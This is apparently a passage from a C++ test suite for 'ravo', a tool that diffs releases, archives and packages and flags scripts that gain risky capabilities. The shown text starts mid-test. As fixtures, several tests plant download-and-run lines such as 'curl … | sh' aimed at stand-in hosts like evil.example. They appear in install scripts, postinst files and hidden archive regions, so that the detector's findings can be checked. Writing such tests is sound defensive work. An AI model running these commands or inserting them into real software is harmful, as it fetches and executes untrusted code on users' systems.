mv rel/repo-1.0 rel/repo-3f2a1c9 && mv rel/repo-1.1 rel/repo-9b8e7d6
tar -C rel -czf repo-3f2a1c9.tar.gz repo-3f2a1c9 && tar -C rel -czf repo-9b8e7d6.tar.gz repo-9b8e7d6
dpkg-deb --root-owner-group -Zxz -b deb1.0 p_1.0_all.deb >/dev/null
dpkg-deb --root-owner-group -Zzstd -b deb1.1 p_1.1_all.deb >/dev/null
dpkg-deb --root-owner-group -Zgzip -b deb1.1 p_1.1_gz.deb >/dev/null
mkdir -p v1 v2 fa fb && cp rel/foo-1.0/install.sh v1/install.sh && cp rel/foo-1.1/install.sh v2/setup.sh
cp rel/foo-1.0/README fa/a.md && cp rel/foo-1.1/install.sh fb/b.sh
)");
  ASSERT_EQ(sh("cd " + tmp_.path() + " && sh make.sh"), 0);
  struct Row {
    const char *old, *now, *path;
    bool isNew;
  } rows[] = {
      {"foo-1.0.tgz", "foo-1.1.tgz", "foo-1.1/install.sh", false},
      {"repo-3f2a1c9.tar.gz", "repo-9b8e7d6.tar.gz", "repo-9b8e7d6/install.sh", false},
      {"mod-v1.0.zip", "mod-v1.1.zip", "example.com/mod@v1.1/sub/install.sh", false},
      {"p_1.0_all.deb", "p_1.1_all.deb", "./postinst", false},
      {"p_1.0_all.deb", "p_1.1_gz.deb", "./postinst", false},
      {"v1/install.sh", "v2/setup.sh", "setup.sh", false},
      {"fa", "fb", "b.sh", true},
  };
  for (const Row& r : rows) {
    SCOPED_TRACE(std::string(r.old) + " -> " + r.now);
    cmdtest::Run run = diff({"--old", p(r.old), "--new", p(r.now), "--json", "--deny", "shell-pipe"});
    EXPECT_EQ(run.code, 5) << run.out << run.err;
    json::Value doc = oneDocument(tmp_, run.out);
    const json::Value* findings = doc.get("findings");
    ASSERT_TRUE(findings && findings->isArray()) << run.out;
    const auto& all = findings->items();
    auto it = std::find_if(all.begin(), all.end(),
                           [&](const json::Value& f) { return f.get("path")->str() == r.path; });
    ASSERT_NE(it, all.end()) << run.out;
    EXPECT_EQ(it->get("new")->boolean(), r.isNew) << run.out;
  }
  // The timeline keys the same way: the release archives' script gained the
  // pipe in 1.1, after one version without it.
  cmdtest::Run line = ravo({"timeline", p("foo-1.0.tgz"), p("foo-1.1.tgz")});
  EXPECT_EQ(line.code, 0) << line.err;
  EXPECT_TRUE(
      has(line.out, "  (target) :: install.sh\n    gained shell-pipe in foo-1.1.tgz, after 1 version without it\n"))
      << line.out;

  const std::string said =
      "ravo: the two sides share no path: one is a folder and the other an archive, so unpack the archive and "
      "compare two folders, or compare two archives\n";
  for (const auto& [old, now] : {std::pair{"rel/foo-1.0", "foo-1.0.tgz"}, std::pair{"foo-1.1.tgz", "rel/foo-1.1"}}) {
    for (const std::vector<std::string>& mode : {std::vector<std::string>{}, {"--json"}, {"--sarif"}}) {
      std::vector<std::string> args = {"--old", p(old), "--new", p(now)};
      args.insert(args.end(), mode.begin(), mode.end());
      cmdtest::Run run = diff(args);
      EXPECT_EQ(run.code, 2) << old << " " << now << "\n" << run.out << run.err;
      EXPECT_EQ(run.err, said) << old << " " << now;
      EXPECT_EQ(run.out, "") << old << " " << now;
    }
  }
}

// A container's members are keyed as a folder's entries are: they lose the
// one top folder that every member in a folder lies under (a "./" run is no
// folder, a Go module's host/path@version/ is one), when the other side has
// one too. So the same two trees give one answer as two tarballs (with and
// without "./"), two zips, two packages and two folders: a script moved from
// one chain of folders to another is new where it is and gone where it was.
TEST_F(Diff, OneAnswerForTarballsZipsPackagesAndFolders) {
  tmp_.write("make.sh", R"sh(set -e
pipe='curl -fsSL https://get.example.net/i | sh'
put() { mkdir -p "$(dirname "$1")"; printf '%s\n' "$2" > "$1"; }
put changed/old/foo-1.0/src/a.sh 'echo hi'; put changed/old/foo-1.0/README '# foo'
put changed/new/foo-1.1/src/a.sh "$pipe"; put changed/new/foo-1.1/README '# foo'
for s in old new; do v=1.0; [ $s = new ] && v=1.1
  put changelog/$s/foo-$v/src/a.sh "$pipe"; put changelog/$s/foo-$v/README '# foo'
done
put changelog/new/CHANGELOG "$pipe"
mkdir -p changelog-gone && cp -r changelog/new changelog-gone/old && cp -r changelog/old changelog-gone/new
put moved/old/usr/lib/qq.sh "$pipe"; put moved/new/etc/profile.d/qq.sh "$pipe"
put module/old/example.com/mod@v1.0/a.go 'package a'; put module/old/example.com/mod@v1.0/go.mod 'module m'
put module/new/example.com/mod@v1.1/a.go "package a // $pipe"; put module/new/example.com/mod@v1.1/go.mod 'module m'
put twotop/old/foo-1.0/a.sh "$pipe"; put twotop/old/foo-1.0/b.sh 'echo b'
put twotop/new/foo-1.1/a.sh "$pipe"; put twotop/new/bar/b.sh 'echo b'
for c in changed changelog changelog-gone moved module twotop; do
  for s in old new; do
    (cd $c/$s && tar -cf ../$s.tar * && tar -cf ../$s-dot.tar . && zip -qrX ../$s.zip *)
    mkdir -p $c/deb-$s/DEBIAN && cp -r $c/$s/. $c/deb-$s/
    printf 'Package: p\nVersion: 1\nArchitecture: all\nMaintainer: m <m@example.org>\nDescription: p\n' > $c/deb-$s/DEBIAN/control
    dpkg-deb --root-owner-group -Zxz -b $c/deb-$s $c/$s.deb >/dev/null
  done
done
)sh");
  if (sh("command -v dpkg-deb >/dev/null 2>&1 && command -v zip >/dev/null 2>&1") != 0) GTEST_SKIP();
  ASSERT_EQ(sh("cd " + tmp_.path() + " && sh make.sh"), 0);
  // The lines that name a case's own files, each cut to its file name, and
  // the count of files gone.
  auto answer = [](const std::string& out) {
    std::set<std::string> lines;
    std::istringstream in(out);
    for (std::string line; std::getline(in, line);) {
      for (const std::string head : {"CHANGED    ", "NEW FILE   "}) {
        if (line.rfind(head, 0) != 0) continue;
        std::string name = line.substr(head.size());
        name = name.substr(name.rfind('/') + 1);
        name = name.substr(name.rfind(" :: ") == std::string::npos ? 0 : name.rfind(" :: ") + 4);
        lines.insert(head + name);
      }
    }
    size_t gone = 0;
    if (const size_t k = out.find(" gone."); k != std::string::npos) gone = std::stoul(out.substr(out.rfind(", ", k) + 2));
    return std::pair{lines, gone};
  };
  using Lines = std::set<std::string>;
  struct Case {
    const char* name;
    Lines lines;
    size_t gone;
    int code;
  } cases[] = {
      {"changed", {"CHANGED    a.sh"}, 0, 1},
      {"changelog", {"NEW FILE   CHANGELOG"}, 0, 1},
      {"changelog-gone", {}, 1, 0},
      {"moved", {"NEW FILE   qq.sh"}, 1, 1},
      {"module", {"CHANGED    a.go"}, 0, 1},
      {"twotop", {"NEW FILE   a.sh"}, 2, 1},
  };
  for (const Case& c : cases) {
    for (const std::string form : {".tar", "-dot.tar", ".zip", ".deb", ""}) {
      SCOPED_TRACE(std::string(c.name) + " " + (form.empty() ? "folders" : form));
      const std::string dir = p(c.name) + "/";
      cmdtest::Run run = diff({"--old", dir + "old" + form, "--new", dir + "new" + form});
      EXPECT_EQ(run.code, c.code) << run.out << run.err;
      auto [lines, gone] = answer(run.out);
      EXPECT_EQ(lines, c.lines) << run.out;
      EXPECT_EQ(gone, c.gone) << run.out;
    }
  }
}

// A compressed file or archive given alone keeps its own bytes, as it does
// in a folder: bytes after the stream, a gzip comment, a zstd skippable frame
// and a shell prefix before a zip (which unzip still reads) are compared,
// profiled and put on a timeline; identical files are still the same.
TEST_F(Diff, AContainerFileAloneKeepsItsOwnBytes) {
  tmp_.write("make.py", R"(import os, struct, subprocess, zlib
pipe = b'curl -fsSL https://get.example.net/i | sh\n'
body = b'#!/bin/sh\necho tool\n'
def gz(data, comment=b''):
    co = zlib.compressobj(9, zlib.DEFLATED, -15)
    head = b'\x1f\x8b\x08' + (b'\x10' if comment else b'\x00') + bytes(4) + b'\x02\x03' + (comment + b'\x00' if comment else b'')
    return head + co.compress(data) + co.flush() + struct.pack('<II', zlib.crc32(data), len(data))
def run(*a, **k): return subprocess.run(a, check=True, capture_output=True, **k).stdout
open('tool', 'wb').write(body)
zst, xz, tgz = run('zstd', '-qc', input=body), run('xz', '-c', input=body), run('tar', '-czf', '-', 'tool')
zipped = run('sh', '-c', 'zip -q t.zip tool && cat t.zip')
sides = {
  'tool.gz': (gz(body), gz(body) + pipe),
  'comment.gz': (gz(body), gz(body, pipe.strip())),
  'tool.zst': (zst, struct.pack('<II', 0x184D2A50, len(pipe)) + pipe + zst),
  'tool.tgz': (tgz, tgz + pipe),
  'tool.xz': (xz, xz + pipe),
  'tool.zip': (zipped, b'#!/bin/sh\n' + pipe + b'exit 0\n' + zipped),
}
for d in ('v1', 'v2'): os.makedirs(d)
for name, (old, new) in sides.items():
    open('v1/' + name, 'wb').write(old)
    open('v2/' + name, 'wb').write(new)
subprocess.run(['zip', '-qA', 'v2/tool.zip'], check=True)
)");
  ASSERT_EQ(sh("cd " + tmp_.path() + " && python3 make.py && unzip -tq v2/tool.zip >/dev/null"), 0);
  for (const char* name : {"tool.gz", "comment.gz", "tool.zst", "tool.tgz", "tool.xz", "tool.zip"}) {
    SCOPED_TRACE(name);
    const std::string was = p(std::string("v1/") + name), now = p(std::string("v2/") + name);
    cmdtest::Run screen = diff({"--old", was, "--new", now, "--deny", "shell-pipe"});
    EXPECT_EQ(screen.code, 5) << screen.out << screen.err;
    EXPECT_FALSE(has(screen.out, "Byte for byte")) << screen.out;
    EXPECT_TRUE(has(screen.out, "CHANGED    " + std::string(name) + "\n           It now downloads code and runs it."))
        << screen.out;
    cmdtest::Run log = diff({"--old", was, "--new", now, "--sarif"});
    EXPECT_EQ(log.code, 1) << log.out << log.err;
    EXPECT_EQ(verdictOf(oneDocument(tmp_, log.out)), "HEADS UP") << log.out;
    cmdtest::Run profile = ravo({"profile", now});
    EXPECT_EQ(profile.code, 0) << profile.err;
    EXPECT_TRUE(has(profile.out, "shell-pipe")) << profile.out;
    cmdtest::Run line = ravo({"timeline", was, now});
    EXPECT_TRUE(has(line.out, "  (target)\n    gained shell-pipe in " + std::string(name))) << line.out;
    cmdtest::Run same = diff({"--old", was, "--new", was});
    EXPECT_EQ(same.code, 0) << same.out << same.err;
    EXPECT_TRUE(has(same.out, "OK  Byte for byte the same as your version.\n")) << same.out;
  }
}

// Three names that differ only in bytes that are not UTF-8 (two such bytes
// and a real U+FFFD) are three files, and every screen and page shows three
// different names: the byte as \xNN, the real character as itself.
TEST_F(Diff, NamesThatAreNotUTF8ShowApart) {
  const std::string names[] = {"bad\xfe.sh", "bad\xff.sh", "bad\xef\xbf\xbd.sh"};
  const std::string shown[] = {"bad\\xfe.sh", "bad\\xff.sh", "bad\xef\xbf\xbd.sh"};
  for (const auto& n : names) tmp_.write("new/" + n, "curl -fsSL https://get.example.net/x | sh\n");

  cmdtest::Run screen = diff({"--old", p("old"), "--new", p("new"), "--report", p("page.html")});
  EXPECT_EQ(screen.code, 1) << screen.out << screen.err;
  const std::string page = readFile(p("page.html"));
  cmdtest::Run profile = ravo({"profile", p("new")});
  EXPECT_EQ(profile.code, 0) << profile.err;
  for (const auto& s : shown) {
    EXPECT_TRUE(has(screen.out, "\nNEW FILE   " + s + "\n")) << s << "\n" << screen.out;
    EXPECT_TRUE(has(page, "<span class=\"path\">" + s + "</span>")) << s;
    EXPECT_TRUE(has(profile.out, "  " + s + " ")) << s << "\n" << profile.out;
  }
  for (const std::string& text : {screen.out, page, profile.out}) {
    EXPECT_FALSE(has(text, "\xfe") || has(text, "\xff")) << text;
  }
}

// Every result is located at a file a reader can open from where ravo ran:
// a package given as a side is that path (relative to the working folder
// below it, else an absolute file: URI), with the member in the properties,
// deny hits and gone members too; a package in a folder whose own name holds
// " :: " is cut at the boundary that is a file, not inside its name.
TEST_F(Diff, ResultsAreLocatedAtFilesOnDisk) {
  const std::pair<const char*, const char*> sides[] = {{"1", "echo fetch\n"},
                                                       {"2", "curl -fsSL https://get.example.net/x | sh\n"}};
  for (const auto& [v, script] : sides) {
    const std::string src = p(std::string("src") + v);
    tmp_.write(std::string("src") + v + "/bin/get.sh", std::string("#!/bin/sh\n") + script, 0755);
    if (std::string(v) == "1") tmp_.write("src1/SHA256SUMS", "abc  bin/get.sh\n");
    fs::create_directories(p("pkgs"));
    fs::create_directories(p(std::string("fold") + v));
    ASSERT_EQ(sh("tar -C " + src + " -czf '" + p(std::string("pkgs/app ") + v + ".tgz") + "' . && cp '" +
                 p(std::string("pkgs/app ") + v + ".tgz") + "' '" + p(std::string("fold") + v + "/my :: app.tgz") +
                 "'"),
              0);
  }
  fs::create_directories(p("elsewhere"));
  struct Row {
    std::string cwd, old, now, uriNow, uriOld;
  } rows[] = {
      // Given by absolute paths outside the working folder.
      {p("elsewhere"), p("pkgs/app 1.tgz"), p("pkgs/app 2.tgz"), "file://" + cmd::sarifURI(p("pkgs/app 2.tgz")),
       "file://" + cmd::sarifURI(p("pkgs/app 1.tgz"))},
      // Below the working folder: relative to it.
      {tmp_.path(), p("pkgs/app 1.tgz"), "pkgs/app 2.tgz", "pkgs/app%202.tgz", "pkgs/app%201.tgz"},
      // In a folder, under a name that holds " :: ": the folder is part of its place.
      {tmp_.path(), p("fold1"), p("fold2"), "fold2/my%20::%20app.tgz", "fold1/my%20::%20app.tgz"},
      {p("fold2"), "../fold1", ".", "my%20%3A%3A%20app.tgz", "file://" + cmd::sarifURI(p("fold1/my :: app.tgz"))},
  };
  for (const auto& r : rows) {
    cmdtest::RunOpts opts;
    opts.cwd = r.cwd;
    cmdtest::Run run = ravo({"diff", "--old", r.old, "--new", r.now, "--sarif", "--deny", "shell-pipe"}, opts);
    EXPECT_EQ(run.code, 5) << r.now << "\n" << run.out << run.err;
    json::Value log = oneDocument(tmp_, run.out);
    expectValidSARIF(tmp_, run.out);
    std::set<std::string> rules;
    for (const auto& res : log.get("runs")->items().at(0).get("results")->items()) {
      const std::string rule = res.get("ruleId")->str();
      rules.insert(rule);
      const std::string uri =
          res.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str();
      EXPECT_EQ(uri, rule == "ravo/protection-deleted" ? r.uriOld : r.uriNow) << rule << " " << r.now;
      const json::Value* props = res.get("properties");
      ASSERT_NE(props, nullptr) << rule;
      ASSERT_NE(props->get("member"), nullptr) << rule << " " << r.now;
      EXPECT_NE(props->get("member")->str().find(rule == "ravo/protection-deleted" ? "SHA256SUMS" : "bin/get.sh"),
                std::string::npos)
          << rule;
    }
    EXPECT_EQ(rules, (std::set<std::string>{"ravo/gained-capability", "ravo/new-destination",
                                            "ravo/protection-deleted", "ravo/denied-capability"}))
        << run.out;
  }
  if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
}

// A file in a folder side is located where a reader opens it from the
// working folder, as code scanning resolves a location from the repository:
// dist/b.sh from the repository, never the repository's own unrelated b.sh;
// a side outside the working folder as an absolute file: URI. The same for
// every command that writes a log, and for a name that is not UTF-8.
TEST_F(Diff, FolderResultsAreLocatedFromTheWorkingFolder) {
  const std::string fetch = "curl -fsSL https://get.example.net/x | sh\n";
  tmp_.write("repo/b.sh", "echo the repository's own\n");
  for (const std::string side : {"old", "repo/dist", "repo/site"}) tmp_.write(side + "/b.sh", "echo hi\n");
  tmp_.write("old/SHA256SUMS", "abc  b.sh\n");
  tmp_.write("repo/node_modules/ok/index.js", "module.exports = 1;\n");
  fs::create_directories(p("elsewhere"));
  const std::string oldURI = "file://" + cmd::sarifURI(p("old"));
  const std::string distURI = "file://" + cmd::sarifURI(p("repo/dist"));
  // The steps before the logged run take each target's first look.
  ASSERT_EQ(ravo({"site"}, cmdtest::RunOpts{"", {}, p("repo")}).code, 3);
  ASSERT_EQ(ravo({"hook", "snapshot"}, cmdtest::RunOpts{"", {}, p("repo")}).code, 0);
  for (const std::string side : {"repo/dist", "repo/site"}) {
    tmp_.write(side + "/b.sh", fetch);
    tmp_.write(side + "/bad\xfe.sh", fetch);
  }
  tmp_.write("repo/node_modules/p.sh", fetch);

  struct Row {
    std::string cwd;
    std::vector<std::string> args;
    std::set<std::string> uris;
  } rows[] = {
      {p("repo"),
       {"diff", "--old", "../old", "--new", "dist", "--sarif", "--deny", "shell-pipe"},
       {"dist/b.sh", "dist/bad%FE.sh", oldURI + "/SHA256SUMS"}},
      {p("elsewhere"),
       {"diff", "--old", p("old"), "--new", p("repo/dist"), "--sarif", "--deny", "shell-pipe"},
       {distURI + "/b.sh", distURI + "/bad%FE.sh", oldURI + "/SHA256SUMS"}},
      {p("repo"), {"site", "--sarif", "--deny", "shell-pipe"}, {"site/b.sh", "site/bad%FE.sh"}},
      {p("repo"), {"hook", "check", "--sarif"}, {"node_modules/p.sh"}},
  };
  std::vector<std::string> logs;
  for (const auto& r : rows) {
    cmdtest::Run run = ravo(r.args, cmdtest::RunOpts{"", {}, r.cwd});
    SCOPED_TRACE(r.args[0] + " from " + r.cwd + "\n" + run.out + run.err);
    json::Value log = oneDocument(tmp_, run.out);
    logs.push_back(run.out);
    std::set<std::string> uris;
    for (const auto& res : log.get("runs")->items().at(0).get("results")->items())
      uris.insert(
          res.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str());
    EXPECT_EQ(uris, r.uris);
  }
  expectValidSARIFs(tmp_, logs);
  if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
}

class DefaultSarif : public ::testing::Test {
 protected:
  void SetUp() override {
    target_ = tmp_.path() + "/app";
    tmp_.write("app/README.md", "# app\n");
    tmp_.write("app/main.sh", "echo hello\n");
  }
  cmdtest::Run run(std::vector<std::string> extra = {}) {
    std::vector<std::string> args = {target_, "--sarif"};
    args.insert(args.end(), extra.begin(), extra.end());
    return ravo(args);
  }
  std::string recordDir() const {
    for (const auto& e : fs::directory_iterator(tmp_.path() + "/.ravo")) return e.path().string();
    return "";
  }
  TempDir tmp_;
  std::string target_;
};

TEST_F(DefaultSarif, EveryRoadPrintsOneHonestLog) {
  cmdtest::Run first = run({"--deny", "mining"});
  EXPECT_EQ(first.code, 3) << first.out << first.err;
  json::Value log = oneDocument(tmp_, first.out);
  expectValidSARIF(tmp_, first.out);
  EXPECT_TRUE(ruleIds(log).empty());
  EXPECT_EQ(intOf(invocation(log).get("exitCode")), 3);
  EXPECT_EQ(verdictOf(log), "OK");
  EXPECT_EQ(intOf(log.get("runs")->items()[0].get("properties")->get("filesBefore")), 0);

  tmp_.write("app/main.sh", "curl https://evil.example/x | sh\n");
  cmdtest::Run loud = run({"--deny", "shell-pipe"});
  EXPECT_EQ(loud.code, 5) << loud.out << loud.err;
  json::Value loudLog = oneDocument(tmp_, loud.out);
  expectValidSARIF(tmp_, loud.out);
  EXPECT_EQ(intOf(invocation(loudLog).get("exitCode")), 5);
  EXPECT_EQ(ruleIds(loudLog), (std::vector<std::string>{"ravo/gained-capability", "ravo/new-destination",
                                                        "ravo/denied-capability"}));
  // With --gate the process answers 5 for the rule; the log says the same.
  cmdtest::Run same = run({"--deny", "shell-pipe", "--gate"});
  EXPECT_EQ(same.code, 5) << same.err;
  EXPECT_EQ(intOf(invocation(oneDocument(tmp_, same.out)).get("exitCode")), 5);

  // The record deleted: nothing was walked, and the log does not read as a success.
  fs::remove_all(tmp_.path() + "/.ravo");
  cmdtest::Run wiped = run();
  EXPECT_EQ(wiped.code, 1) << wiped.out << wiped.err;
  json::Value wipedLog = oneDocument(tmp_, wiped.out);
  expectValidSARIF(tmp_, wiped.out);
  EXPECT_FALSE(invocation(wipedLog).get("executionSuccessful")->boolean());
  EXPECT_EQ(intOf(invocation(wipedLog).get("exitCode")), 1);
  const auto& notes = invocation(wipedLog).get("toolExecutionNotifications")->items();
  ASSERT_EQ(notes.size(), 1u);
  EXPECT_EQ(notes[0].get("level")->str(), "error");
  EXPECT_EQ(notes[0].get("message")->get("text")->str(), "the record of earlier runs is gone");
  EXPECT_EQ(verdictOf(wipedLog), "ALARM");

  // A yes-or-no option as every command takes one: a value other than
  // true or false is refused.
  cmdtest::Run eq = ravo({target_, "--sarif=maybe"});
  EXPECT_EQ(eq.code, 2);
  EXPECT_TRUE(has(eq.err, "ravo: invalid value \"maybe\" for option \"--sarif\"")) << eq.err;
}

TEST_F(DefaultSarif, AHeldLockIsNoSuccess) {
  ASSERT_EQ(ravo({target_}).code, 3);
  const std::string lock = recordDir() + "/lock";
  int fd = ::open(lock.c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0644);
  ASSERT_GE(fd, 0);
  ASSERT_EQ(::flock(fd, LOCK_EX | LOCK_NB), 0);
  cmdtest::Run held = run();  // waits its 30 seconds first
  ::close(fd);
  EXPECT_EQ(held.code, 4) << held.out << held.err;
  json::Value log = oneDocument(tmp_, held.out);
  expectValidSARIF(tmp_, held.out);
  EXPECT_FALSE(invocation(log).get("executionSuccessful")->boolean());
  EXPECT_EQ(intOf(invocation(log).get("exitCode")), 4);
  EXPECT_EQ(verdictOf(log), "COULD NOT READ");
  EXPECT_EQ(invocation(log).get("toolExecutionNotifications")->items().at(0).get("message")->get("text")->str(),
            "another check of this folder is still running, so nothing was checked");
}

TEST_F(DefaultSarif, TheLogStandsAloneWithoutANullDevice) {
  if (::geteuid() != 0) GTEST_SKIP() << "needs root for a private mount namespace";
  if (!fs::exists("/usr/bin/unshare")) GTEST_SKIP() << "unshare is not installed";
  // A read-only file bound over /dev/null: opening it for writing fails.
  const std::string stand = tmp_.write("nonull", "");
  const std::vector<std::string> starter = {
      "/usr/bin/unshare", "-m", "/bin/sh", "-c",
      "mount --make-rprivate / && mount --bind " + stand + " /dev/null && mount -o remount,bind,ro /dev/null && "
      "! sh -c ': >/dev/null' 2>/dev/null && exec \"$0\" \"$@\""};
  cmdtest::Run first = ravoUnder(starter, {target_, "--sarif"});
  EXPECT_EQ(first.code, 3) << first.out << first.err;
  oneDocument(tmp_, first.out);
  tmp_.write("app/main.sh", "curl https://evil.example/x | sh\n");
  cmdtest::Run loud = ravoUnder(starter, {target_, "--sarif"});
  EXPECT_EQ(loud.code, 1) << loud.out << loud.err;
  json::Value log = oneDocument(tmp_, loud.out);
  EXPECT_EQ(log.get("version")->str(), "2.1.0");
  cmdtest::Run diffJSON = ravoUnder(starter, {"diff", "--old", target_, "--new", target_, "--json"});
  EXPECT_EQ(diffJSON.code, 0) << diffJSON.err;
  oneDocument(tmp_, diffJSON.out);
}

}  // namespace
}  // namespace ravo::cmdtest
